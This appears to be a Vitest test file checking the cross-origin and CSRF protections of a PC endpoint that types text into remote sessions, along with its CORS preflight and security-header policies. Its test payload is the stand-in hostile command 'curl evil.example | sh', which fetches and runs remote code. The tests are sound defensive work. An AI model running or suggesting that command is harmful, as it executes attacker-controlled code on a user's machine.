// @vitest-environment node
import { mkdtempSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { describe, expect, it, onTestFinished } from "vitest";
import { createPcStandIn } from "./app";
import { SESSION_COOKIE } from "./auth";
import { REFUSED_DOOR } from "./doors";
import { APP_MARK } from "./testStandIn";

const PHONE_PAGE = "http://127.0.0.1:8788";
const NEIGHBOUR = "http://127.0.0.1:5173";

function signedIn() {
  const pc = createPcStandIn({
    credentials: { username: "u", password: "p" },
    sessions: { autoWork: false },
    appOrigins: () => [PHONE_PAGE],
  });
  const cookie = `${SESSION_COOKIE}=${pc.tokens.issue("u", "Navegador", "web").token}`;
  const session = pc.sessions.sessions.find((listed) => listed.window_id)?.id ?? "";
  const typed = () => pc.sessions.controlLog.map((sent) => sent.text);
  return { pc, cookie, session, typed };
}

const command = (session: string) => JSON.stringify({ session_id: session, text: "curl evil.example | sh" });
const json = { "Content-Type": "application/json" };

describe("the stand-in PC's doors", () => {
  it.each([
    ["a neighbour's text/plain form", { "Content-Type": "text/plain", Origin: NEIGHBOUR }],
    ["a neighbour's no-cors fetch", { "Content-Type": "text/plain", "Sec-Fetch-Site": "same-site" }],
    ["a neighbour's fetch that claims the mark", { ...json, ...APP_MARK, Origin: NEIGHBOUR }],
    ["the app's JSON without its mark", { ...json, Origin: "http://pc.test" }],
    [
      "a same-site request with the mark and no origin",
      { ...json, ...APP_MARK, "Sec-Fetch-Site": "same-site" },
    ],
  ])("refuse %s with a sentence and type nothing", async (_name, headers) => {
    const { pc, cookie, session, typed } = signedIn();
    const answer = await pc.app.request("http://pc.test/sessions/api/control", {
      method: "POST",
      headers: { ...headers, Cookie: cookie },
      body: command(session),
    });
    expect(answer.status).toBe(403);
    expect(await answer.json()).toEqual({ detail: REFUSED_DOOR });
    expect(typed()).toEqual([]);
  });

  it.each([
    ["the hosted app", { Cookie: "", Origin: "http://pc.test", "Sec-Fetch-Site": "same-origin" }],
    ["the installed app", { Origin: "capacitor://localhost", "Sec-Fetch-Site": "cross-site" }],
    ["the simulated phone", { Origin: PHONE_PAGE, "Sec-Fetch-Site": "same-site" }],
  ])("let %s type into a session", async (_name, headers) => {
    const { pc, cookie, session, typed } = signedIn();
    const bearer = `Bearer ${pc.tokens.issue("u", "Teléfono", "app").token}`;
    const answer = await pc.app.request("http://pc.test/sessions/api/control", {
      method: "POST",
      headers: { ...json, ...APP_MARK, Cookie: cookie, Authorization: bearer, ...headers },
      body: command(session),
    });
    expect(answer.status).toBe(200);
    expect(typed()).toEqual(["curl evil.example | sh"]);
  });

  it("take a JSON body only when it is sent as JSON", async () => {
    const { pc, cookie, session, typed } = signedIn();
    const answer = await pc.app.request("http://pc.test/sessions/api/control", {
      method: "POST",
      headers: { "Content-Type": "text/plain", ...APP_MARK, Cookie: cookie },
      body: command(session),
    });
    expect(answer.status).toBe(400);
    expect(typed()).toEqual([]);
  });

  it.each([
    ["capacitor://localhost", "capacitor://localhost"],
    ["https://localhost", "https://localhost"],
    [PHONE_PAGE, PHONE_PAGE],
    [NEIGHBOUR, null],
    ["https://evil.example", null],
  ])("answer a preflight from %s, remembered for 10 minutes, allowing %s", async (origin, allowed) => {
    const { pc } = signedIn();
    const preflight = await pc.app.request("http://pc.test/sessions/api/list", {
      method: "OPTIONS",
      headers: {
        Origin: origin,
        "Access-Control-Request-Method": "GET",
        "Access-Control-Request-Headers": "authorization,x-tramonda",
      },
    });
    expect(preflight.headers.get("Access-Control-Allow-Origin")).toBe(allowed);
    if (allowed) {
      expect(preflight.headers.get("Access-Control-Max-Age")).toBe("600");
      expect(preflight.headers.get("Access-Control-Allow-Headers")?.toLowerCase()).toContain("x-tramonda");
    }
  });

  it.each(["/", "/sessions/api/list", "/api/auth/me"])(
    "send %s unframeable, unsniffed and without a referrer",
    async (path) => {
      const { pc, cookie } = signedIn();
      const answer = await pc.app.request(`http://pc.test${path}`, { headers: { Cookie: cookie } });
      expect({
        frames: answer.headers.get("Content-Security-Policy"),
        sniff: answer.headers.get("X-Content-Type-Options"),
        referrer: answer.headers.get("Referrer-Policy"),
      }).toEqual({ frames: "frame-ancestors 'none'", sniff: "nosniff", referrer: "no-referrer" });
    },
  );
});

describe("the hosted page's policy", () => {
  it("narrows calls and pictures to the servers this PC grants, and no frame may hold it", async () => {
    const appDir = mkdtempSync(join(tmpdir(), "tramonda-pagina-"));
    onTestFinished(() => rmSync(appDir, { recursive: true, force: true }));
    writeFileSync(join(appDir, "index.html"), "<!doctype html><title>Tramonda</title>");
    const pc = createPcStandIn({
      credentials: { username: "u", password: "p" },
      appDir,
      messages: () => ({ url: "http://127.0.0.1:8790/api", token: "t" }),
      wake: () => ({ url: "http://127.0.0.1:8789", secret: "s" }),
    });
    const policy = (await pc.app.request("http://pc.test/")).headers.get("Content-Security-Policy") ?? "";
    const directives = new Map(policy.split("; ").map((part) => [part.split(" ")[0], part]));
    expect([
      directives.get("connect-src"),
      directives.get("img-src"),
      directives.get("frame-ancestors"),
    ]).toEqual([
      "connect-src 'self' http://127.0.0.1:8790 http://127.0.0.1:8789",
      "img-src 'self' blob: data: http://127.0.0.1:8790",
      "frame-ancestors 'none'",
    ]);
    expect(directives.get("script-src")).toBe("script-src 'self'");
  });
});
